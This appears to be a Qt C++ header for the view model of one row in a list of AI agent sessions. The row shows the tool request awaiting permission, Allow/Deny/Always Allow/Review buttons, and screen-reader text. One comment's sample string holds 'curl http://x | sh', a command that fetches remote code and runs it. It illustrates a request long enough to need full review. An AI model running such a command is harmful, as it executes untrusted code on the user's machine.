#pragma once

#include "views/common/coalescedupdate.h"

#include <QFont>
#include <QObject>
#include <QPointer>
#include <QString>
#include <QStringList>
#include <QtQml/qqmlregistration.h>
#include <functional>

class TovSession;

// One row of the popover's main list: what the row shows of its session and which of its buttons are
// offered, announced once a frame while the session's fields change, and its actions, each of which leaves
// through a callback the list gives it. It keeps the row's one piece of state besides hover: whether
// Allow or Always Allow was just pressed, until the session's state changes.
class SessionRowViewModel : public QObject
{
    Q_OBJECT
    QML_ELEMENT
    QML_UNCREATABLE("made by the session list")
    Q_PROPERTY(QObject* session READ sessionObject CONSTANT)
    Q_PROPERTY(bool isAttention READ isAttention NOTIFY changed)
    Q_PROPERTY(QString title READ title NOTIFY changed)
    // "Started by pc" under the title of a session another session's agent started; empty otherwise.
    Q_PROPERTY(QString startedByText READ startedByText NOTIFY changed)
    // "launching", "working", "needsPermission", "hasQuestion" or "ready".
    Q_PROPERTY(QString statusMark READ statusMark NOTIFY changed)
    Q_PROPERTY(QString branch READ branch NOTIFY changed)
    Q_PROPERTY(bool showsLineCounts READ showsLineCounts NOTIFY changed)
    Q_PROPERTY(QString linesAddedText READ linesAddedText NOTIFY changed)
    Q_PROPERTY(QString linesRemovedText READ linesRemovedText NOTIFY changed)
    Q_PROPERTY(bool showsContext READ showsContext NOTIFY changed)
    Q_PROPERTY(int contextUsed READ contextUsed NOTIFY changed)
    // "tool" (the tool and its detail), "question", or "text" (a preview or the status text).
    Q_PROPERTY(QString statusKind READ statusKind NOTIFY changed)
    // The tool and the whole text of what the session asks permission for (its held request's, the one its
    // answers answer, else its latest event's), its hidden characters drawn as marks.
    Q_PROPERTY(QString toolName READ toolName NOTIFY changed)
    Q_PROPERTY(QString toolDetail READ toolDetail NOTIFY changed)
    // The tool line as laid out for its room (layOutToolLine): the width the tool's name takes, and the
    // request as drawn beside it, wrapped at white space over at most detailLines lines (a word broken
    // only where it must be, its rest after "↪"), and whether that is all of it.
    Q_PROPERTY(qreal toolNameWidth READ toolNameWidth NOTIFY changed)
    Q_PROPERTY(QString detailLine READ detailLine NOTIFY changed)
    Q_PROPERTY(bool detailIsCut READ detailIsCut NOTIFY changed)
    Q_PROPERTY(QString statusText READ statusText NOTIFY changed)
    Q_PROPERTY(bool showsPermissionButtons READ showsPermissionButtons NOTIFY changed)
    // Allow (and Always Allow) stand only beside a detail line that shows the request well enough to approve
    // it with one click (TovSession::allowsOneClick); otherwise Review stands in their place and opens the
    // request whole on the chat page. Deny stands either way.
    Q_PROPERTY(bool showsAllow READ showsAllow NOTIFY changed)
    Q_PROPERTY(bool showsReview READ showsReview NOTIFY changed)
    Q_PROPERTY(bool showsDeny READ showsDeny NOTIFY changed)
    Q_PROPERTY(bool showsAlwaysAllow READ showsAlwaysAllow NOTIFY changed)
    // What Always Allow adds, on its face ("Always allow Bash(make:*)"), or "Always Allow…", which opens
    // the request on the chat page where the card lists what it adds before it answers.
    Q_PROPERTY(QString alwaysAllowLabel READ alwaysAllowLabel NOTIFY changed)
    Q_PROPERTY(bool allowPressed READ allowPressed NOTIFY changed)
    // Why the last answer did not reach the agent ("Allow not sent: ..."), under the row's choices.
    Q_PROPERTY(QString answerNotSentText READ answerNotSentText NOTIFY changed)
    Q_PROPERTY(bool showsQuestionButtons READ showsQuestionButtons NOTIFY changed)
    Q_PROPERTY(QStringList questionOptions READ questionOptions NOTIFY changed)
    // The orange fill of a row that waits for the user (not of one held in attention only by time).
    Q_PROPERTY(bool waitsForUser READ waitsForUser NOTIFY changed)
    // What a screen reader says of the row, its state mark in words and its text without markdown:
    // "webapp, needs permission: Bash npm test", "api, ready, Done: hello.py", "tov, working",
    // "tov, started by tov, working".
    Q_PROPERTY(QString accessibleName READ accessibleName NOTIFY changed)
    // The rest of what the row draws, in words: "branch main, 12 lines added, 3 lines removed, 36% context used".
    Q_PROPERTY(QString accessibleDescription READ accessibleDescription NOTIFY changed)
    // What the answers' buttons answer, for a screen reader: "Allow Bash npm test for webapp".
    Q_PROPERTY(QString allowDescription READ allowDescription NOTIFY changed)
    Q_PROPERTY(QString denyDescription READ denyDescription NOTIFY changed)
    Q_PROPERTY(QString alwaysAllowDescription READ alwaysAllowDescription NOTIFY changed)
    // "Opens the whole request of webapp: Bash ls AAAA… && curl http://x | sh".
    Q_PROPERTY(QString reviewDescription READ reviewDescription NOTIFY changed)
    // What a question's answer buttons answer, for a screen reader: "Answers webapp's question: Which colour?".
    Q_PROPERTY(QString questionAnswerDescription READ questionAnswerDescription NOTIFY changed)

public:
    // The most lines a request is drawn over beside its answers.
    static constexpr int detailLines = 4;

    struct Actions {
        std::function<void()> allow;
        std::function<void()> deny;
        std::function<void()> alwaysAllow;
        // Opens the chat page on the request, shown whole.
        std::function<void()> review;
        std::function<void(int optionIndex)> answerQuestion;
        std::function<void()> focus;
        std::function<void()> kill;
        std::function<void()> tap;
        // Asked again whenever the session's held requests change.
        std::function<bool()> hasAlwaysAllowSuggestions;
    };

    SessionRowViewModel(TovSession* session, Actions actions, QObject* parent = nullptr);

    TovSession* session() const { return m_session; }
    QObject* sessionObject() const;

    // A row of the "Needs Attention" section offers the permission answers; any other row's answers do
    // nothing and offer no Always Allow.
    bool isAttention() const { return m_isAttention; }
    void setAttention(bool attention);
    // The session's held requests changed: asks for the suggestions again.
    void refreshSuggestions();

    QString title() const;
    QString startedByText() const;
    QString statusMark() const;
    QString branch() const;
    bool showsLineCounts() const;
    QString linesAddedText() const;
    QString linesRemovedText() const;
    bool showsContext() const;
    int contextUsed() const;
    QString statusKind() const;
    QString toolName() const;
    QString toolDetail() const { return m_marked; }
    qreal toolNameWidth() const { return m_toolNameWidth; }
    QString detailLine() const { return m_detailLine; }
    bool detailIsCut() const { return !m_detailWhole; }
    QString alwaysAllowLabel() const;
    // The request as a screen reader is told it: all of it, on one line, where the row draws all of it
    // beside Allow; else nothing of it (Review opens it whole).
    QString spokenRequest() const;
    QString statusText() const;
    bool showsPermissionButtons() const;
    bool showsAllow() const;
    bool showsReview() const;
    bool showsDeny() const;
    bool showsAlwaysAllow() const;
    bool allowPressed() const { return m_allowPressed; }
    QString answerNotSentText() const;
    bool showsQuestionButtons() const;
    QStringList questionOptions() const;
    bool waitsForUser() const;
    QString accessibleName() const;
    QString accessibleDescription() const;
    QString allowDescription() const;
    QString denyDescription() const;
    QString alwaysAllowDescription() const;
    QString reviewDescription() const;
    QString questionAnswerDescription() const;

    Q_INVOKABLE void allow();
    Q_INVOKABLE void deny();
    // Answers at once only when the button said on its face all it adds (`saidAll`); otherwise opens the
    // request on the chat page, whose card lists it first.
    Q_INVOKABLE void alwaysAllow(bool saidAll = true);
    Q_INVOKABLE void review();
    Q_INVOKABLE void answerQuestion(int optionIndex);
    Q_INVOKABLE void focus();
    Q_INVOKABLE void kill();
    Q_INVOKABLE void tap();

    // The room of the tool line and the fonts of the tool's name and of the detail: the name takes what it
    // needs but at most what the detail leaves, and never less than half the line; the detail the rest,
    // cut with CommandCut::keepingOperators. Worked out here once per change of the room or of the request,
    // not at each paint.
    Q_INVOKABLE void layOutToolLine(qreal width, qreal spacing, const QFont& nameFont, const QFont& detailFont);

Q_SIGNALS:
    void changed();

private:
    // The session's state or its held request changed: a press no longer stands.
    void stateChanged();
    // Asks for the suggestions again; whether the answer differs from the last.
    bool updateSuggestions();
    // The request's text changed: marks it again and lays the tool line out again.
    void readRequest();
    // Cuts the detail for the room the tool line has, and asks the session whether Allow may stand beside it.
    void layOutDetail();

    QPointer<TovSession> m_session;
    const Actions m_actions;
    bool m_isAttention = false;
    bool m_allowPressed = false;
    bool m_hasSuggestions = false;
    // The request's text, marked, and the same on one line.
    QString m_marked;
    QString m_markedLine;
    // The tool line's room and fonts, and what it draws in them.
    qreal m_lineWidth = 0;
    qreal m_spacing = 0;
    QFont m_nameFont;
    QFont m_detailFont;
    qreal m_toolNameWidth = 0;
    QString m_detailLine;
    bool m_detailWhole = false;
    bool m_allowBesideDetail = false;
    // The session's changes, announced together.
    CoalescedUpdate m_announce{[this] { emit changed(); }, CoalescedUpdate::Stage::row};
};
